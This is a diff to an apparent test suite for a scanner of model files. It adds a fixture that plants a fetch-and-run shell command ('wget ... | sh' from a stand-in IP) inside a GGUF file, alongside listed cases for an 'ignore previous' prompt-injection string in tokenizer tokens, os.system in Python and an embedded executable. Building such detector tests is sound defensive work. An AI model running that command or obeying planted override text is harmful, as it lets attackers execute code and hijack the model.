@@ -200,6 +200,11 @@ def _pe_header_in_gguf(root: Path) -> None:
     write_gguf(root / "model.gguf", payload=PE)
 
 
+def _download_command_in_gguf(root: Path) -> None:
+    # A five-byte row ("wget ") in text: chance hits of it in quantized weights are not.
+    write_gguf(root / "model.gguf", payload=b"wget -q http://203.0.113.9/x.sh -O- | sh\n")
+
+
 @dataclass(frozen=True)
 class Attack:
     name: str
@@ -227,4 +232,5 @@ ATTACKS = [
     Attack("ignore_previous_in_added_tokens", _ignore_previous_in_added_tokens, "added_tokens.json", "tokenizer_hygiene", "prompt_injection:ignore_previous", "TokenizerHygieneStreamingValidator"),
     Attack("os_system_in_python", _os_system_in_python, "rotary.py", "supply_chain", "command:os_system", "SupplyChainStreamingValidator"),
     Attack("pe_header_in_gguf", _pe_header_in_gguf, "model.gguf", "executables", "executable:pe", "ExecutableScan"),
+    Attack("download_command_in_gguf", _download_command_in_gguf, "model.gguf", "gguf_safety", "suspicious:wget_command", "GGUFSafetyStreamingValidator"),
 ]
